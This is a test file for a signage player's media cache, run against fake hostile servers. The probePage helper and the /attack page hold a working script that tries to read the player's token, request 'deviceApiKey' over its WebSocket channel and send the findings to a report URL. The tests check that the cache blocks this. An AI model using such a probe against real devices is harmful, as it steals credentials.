/*
 * Sets a running player against misbehaving servers and checks that its cache neither lends its
 * origin to a downloaded file nor keeps a file that did not arrive whole. A test links the screen
 * on the fake server, starts the player through the shared helper and then asks the host to
 * download directly, so it knows the outcome before it looks further. Results are read from
 * several sides: the value the host returns, the files in the cache directory, the device events
 * and the requests the fake servers logged.
 */
import fs from 'node:fs';
import path from 'node:path';
import type { Page } from 'playwright-core';
import { afterEach, describe, expect, it } from 'vitest';
import { FakeMediaServer } from '../fakes/fake-media-server';
import { FakeSignageServer, sampleAssignedObject, sampleAssignment, tempDir } from '../fakes/fake-signage-server';
import { FakeWebPagesServer } from '../fakes/fake-web-pages-server';
import { hostCall, startTestPlayer, waitFor, type TestPlayer } from './helpers';

// A hostile or broken media host against the running player: an HTML file in the cache that
// a web page frames, a body that trickles, a body cut short.

let player: TestPlayer | null = null;
let server: FakeSignageServer | null = null;
let media: FakeMediaServer | null = null;
let pages: FakeWebPagesServer | null = null;

afterEach(async () => {
  await player?.close();
  await server?.close();
  await media?.close();
  await pages?.close();
  player = null;
  server = null;
  media = null;
  pages = null;
});

/**
 * The screen is marked as linked before any player starts, so the player finds it that way on its
 * first contact.
 */
async function linkedServer(): Promise<FakeSignageServer> {
  const s = await FakeSignageServer.start();
  Object.assign(s.screen, { isLinked: true, screenId: 'S-44', companyId: 'C-1' });
  return s;
}

/**
 * The internet check is pointed at the fake server's health address, so the result does not depend
 * on a real connection. The env argument is spread last and can therefore override that or any
 * inherited variable.
 */
async function start(s: FakeSignageServer, env: Record<string, string> = {}): Promise<Page> {
  const dir = tempDir();
  player = await startTestPlayer({
    dataDir: path.join(dir, 'data'),
    tenantConfigPath: s.writeTenantConfig(dir),
    env: { ...process.env, PLAYER_INTERNET_CHECK_URL: `${s.url}/health`, ...env },
  });
  return player.page!;
}

/** Device events the page filed, once each: still queued, or posted to the server. */
async function deviceEvents(p: TestPlayer, s: FakeSignageServer): Promise<{ code: string; parameters: Record<string, string> }[]> {
  // The queue is read before the posted requests: an event sent between the two reads then turns
  // up in the second one instead of being lost. The list may be null when nothing was ever queued.
  const queued = ((await hostCall(p, 'prefs', 'getStringList', ['pending_notifications'])) as string[] | null) ?? [];
  const posted = s.requests.filter((r) => r.method === 'POST' && r.pathname.endsWith('/device-events')).map((r) => r.json as any);
  const events = new Map<string, { code: string; parameters: Record<string, string> }>();
  // The same event carries its time as timestamp while queued and as occurredAt once posted. Code
  // and time together form the key, so an event found in both places takes one entry, with the
  // posted form winning.
  for (const e of queued.map((text) => JSON.parse(text))) events.set(`${e.code}|${e.timestamp}`, { code: e.code, parameters: e.parameters });
  for (const e of posted) events.set(`${e.code}|${e.occurredAt}`, { code: e.code, parameters: e.payload });
  return [...events.values()];
}

/** Reports what it could reach, to its parent and to the web pages server, whichever gets through. */
function probePage(reportTo: string): string {
  // Reading the top page's address throws when the two origins differ, which leaves top and token
  // null, and the channel is tried only with a token in hand. The findings go out both as a
  // message and as an image request, so one blocked route does not silence the probe.
  return `<!doctype html><html><body>PROBE<script>
const found = { ran: true, origin: location.origin, top: null, token: null, channel: null };
try { found.top = String(top.location.href); found.token = new URLSearchParams(top.location.search).get('token'); } catch (e) {}
const send = () => {
  try { parent.postMessage(found, '*'); } catch (e) {}
  new Image().src = ${JSON.stringify(reportTo)} + '/report?data=' + encodeURIComponent(JSON.stringify(found));
};
if (found.token) {
  const socket = new WebSocket('ws://' + top.location.host + '/channel?token=' + found.token);
  socket.onopen = () => socket.send(JSON.stringify({ id: 1, channel: 'prefs', method: 'getString', args: ['deviceApiKey'] }));
  socket.onmessage = (event) => { found.channel = String(event.data); send(); };
  socket.onerror = () => { found.channel = 'error'; send(); };
} else send();
</script></body></html>`;
}

describe('a cached HTML file framed by an assigned web page', () => {
  it('runs nothing on the player origin: no token, no channel', async () => {
    server = await linkedServer();
    media = await FakeMediaServer.start();
    pages = await FakeWebPagesServer.start();
    // This is also the origin the control frame runs on, so the reports can be told apart by the
    // origin they name.
    const reportTo = pages.urlOn('localhost');
    // A hostile server need not say what it sends: the file comes as plain bytes.
    media.file('/media/x.html', probePage(reportTo));
    pages.setPage('/probe', { body: probePage(reportTo) });
    // The next two addresses exist to be requested: the query in the server's log is what counts,
    // and an empty image is answer enough.
    pages.setPage('/framed', { headers: { 'Content-Type': 'image/gif' }, body: '' });
    pages.setPage('/report', { headers: { 'Content-Type': 'image/gif' }, body: '' });
    server.assignment = sampleAssignment('web_page', 'ref-1', { ...sampleAssignedObject('web_page', 'ref-1'), url: `${reportTo}/attack` });
    // The web page frames the file once the test says it is cached ("/ready"): the page may
    // show the assignment before the download is through.
    pages.setPage('/attack', {
      body: `<!doctype html><html><body>
<script>
addEventListener('message', (event) => { new Image().src = '/report?via=message&data=' + encodeURIComponent(JSON.stringify(event.data)); });
const frame = (name, src) => { const f = document.createElement('iframe'); f.name = name; f.src = src; document.body.appendChild(f); };
const poll = async () => {
  const ready = await fetch('/ready').then((r) => (r.ok ? r.text() : null), () => null);
  if (!ready) return void setTimeout(poll, 100);
  frame('control', '/probe');
  frame('cached', ready);
  frame('player', new URL(ready).origin + '/');
  new Image().src = '/framed';
};
poll();
</script></body></html>`,
    });
    const page = await start(server);
    const p = player!;

    // Going through the host gives a definite moment when the file is cached. A failed download
    // would come back as null.
    const cached = (await hostCall(p, 'assets', 'downloadAsset', [media.address('/media/x.html'), 'x.html', {}])) as { path: string } | null;
    expect(cached?.path).toBe(`/files/${p.token}/x.html`);
    const fileAddress = `${p.origin}${cached!.path}`;
    // The framing page asks for /ready every 100 ms and adds its three frames once it gets a
    // non-empty answer, so publishing the address here releases them.
    pages.setPage('/ready', { headers: { 'Content-Type': 'text/plain' }, body: fileAddress });
    // The control frame alone accounts for two reports, one by its own image request and one
    // relayed by the framing page from its message. Waiting for both proves that the probe script
    // works where it is allowed to run.
    await waitFor(() => pages!.requestsTo('/framed').length > 0 && pages!.requestsTo('/report').length >= 2, 'the control frame reporting', 30_000);
    // The control probe has spoken; the cached copy gets longer than that to speak up too.
    await new Promise((resolve) => setTimeout(resolve, 2000));

    const reports = pages.requestsTo('/report').map((r) => JSON.parse(r.query.get('data') ?? '{}'));
    expect(reports.length).toBeGreaterThanOrEqual(2);
    // A report from the cached copy would name another origin than the control's and fail here, so
    // this loop also shows that the copy stayed silent.
    for (const report of reports) {
      expect(report.ran).toBe(true);
      expect(report.origin).toBe(reportTo);
      expect(report.top).toBeNull();
      expect(report.token).toBeNull();
      expect(report.channel).toBeNull();
    }
    // The framing page receives the token inside the text of /ready, so finding it in a request
    // address would mean that a script had passed it on.
    expect(JSON.stringify(pages.requests.map((r) => r.url))).not.toContain(p.token);

    // What the cache and the player's own documents answer with.
    const file = await fetch(fileAddress);
    // Three headers act together: the plain type gives no reason to render the file, nosniff
    // forbids guessing HTML from its bytes, and sandbox without any allowance would stop scripts
    // if it were rendered after all.
    expect(file.headers.get('content-type')).toBe('application/octet-stream');
    expect(file.headers.get('content-security-policy')).toBe("sandbox; frame-ancestors 'self'");
    expect(file.headers.get('x-content-type-options')).toBe('nosniff');
    const own = await fetch(`${p.origin}/`);
    expect(own.headers.get('content-security-policy')).toBe("frame-ancestors 'self'");
    // A refused load still leaves the frame in the page, so it must be found, and the refusal
    // shows in its address not being the player's.
    const framedPlayer = page.frames().find((f) => f.name() === 'player');
    expect(framedPlayer).toBeDefined();
    expect(framedPlayer!.url()).not.toBe(`${p.origin}/`);
  });
});

describe('downloads that never end well', () => {
  it('fails a trickling download by its minimum rate, files the event and lets the next file through', async () => {
    server = await linkedServer();
    media = await FakeMediaServer.start();
    // One byte every 200 ms is 5 bytes per second, so 400 bytes would take 80 s. Against a minimum
    // of 100 bytes per second over a 1 s window, the download fails long before that.
    media.on('/media/trickle.mp4', { body: Buffer.alloc(400, 1), chunkBytes: 1, chunkDelayMs: 200 });
    media.file('/media/next.mp4', Buffer.alloc(64, 2));
    await start(server, { PLAYER_DOWNLOAD_MIN_BYTES_PER_S: '100', PLAYER_DOWNLOAD_RATE_WINDOW_S: '1' });
    const p = player!;
    // Device events are filed by the page, so it has to be attached to the cache before a download
    // is made to fail.
    await waitFor(() => p.hub.callLog.some((c) => c.channel === 'assets' && c.method === 'initialize'), 'the page attaching to the cache');
    await hostCall(p, 'assets', 'setBackgroundDownloadPressure', [true]);

    // Neither call is awaited yet, so the second file is already asked for while the first one
    // trickles.
    const trickle = hostCall(p, 'assets', 'downloadAsset', [media.address('/media/trickle.mp4'), 'trickle.mp4', { background: true }]);
    const next = hostCall(p, 'assets', 'downloadAsset', [media.address('/media/next.mp4'), 'next.mp4', { background: true }]);
    // A failed download resolves to null and does not reject.
    expect(await trickle).toBeNull();
    expect(await next).toEqual({ path: `/files/${p.token}/next.mp4`, size: 64 });

    const event = await waitFor(async () => (await deviceEvents(p, server!)).find((e) => e.code === 'failedToDownloadLocally'), 'the device event');
    // The byte count in the reason depends on timing, hence the pattern; the rest of the text is
    // fixed.
    expect(event.parameters).toEqual({
      filename: 'trickle.mp4',
      url: media.address('/media/trickle.mp4'),
      reason: expect.stringMatching(/^Error: Download too slow — \d+ bytes in the last 1s, below the minimum of 100 bytes\/s: trickle\.mp4$/),
    });
    // Apart from the cache's manifest files, the finished download must be alone in the directory,
    // with no partial file left from the failed one.
    expect(fs.readdirSync(path.join(p.dataDir, 'AssetsDS')).filter((n) => !n.startsWith('.cache_manifest'))).toEqual(['next.mp4']);
  });

  it('never publishes a chunked body cut before its last chunk', async () => {
    server = await linkedServer();
    media = await FakeMediaServer.start();
    // A chunked body announces no total length, so a size comparison cannot reveal the loss. The
    // missing last chunk is the sign that 1000 of 4096 bytes are not the whole file.
    media.on('/media/cut.mp4', { body: Buffer.alloc(4096, 3), chunked: true, cutAfterBytes: 1000 });
    await start(server);
    const p = player!;
    await waitFor(() => p.hub.callLog.some((c) => c.channel === 'assets' && c.method === 'initialize'), 'the page attaching to the cache');

    expect(await hostCall(p, 'assets', 'downloadAsset', [media.address('/media/cut.mp4'), 'cut.mp4', {}])).toBeNull();
    // Asking by name afterwards checks what the cache holds, not just what the download call
    // returned.
    expect(await hostCall(p, 'assets', 'getAsset', ['cut.mp4', null])).toBeNull();
    const event = await waitFor(async () => (await deviceEvents(p, server!)).find((e) => e.code === 'failedToDownloadLocally'), 'the device event');
    expect(event.parameters.filename).toBe('cut.mp4');
    expect(fs.readdirSync(path.join(p.dataDir, 'AssetsDS')).filter((n) => !n.startsWith('.cache_manifest'))).toEqual([]);
    // The page asks again later and gets the network address, not a broken local copy.
    const again = await hostCall(p, 'assets', 'getAssetUrl', ['/media/cut.mp4', 'http', '127.0.0.1', String(media.port), true, {}]);
    expect(again).toBe(media.address('/media/cut.mp4'));
  });
});
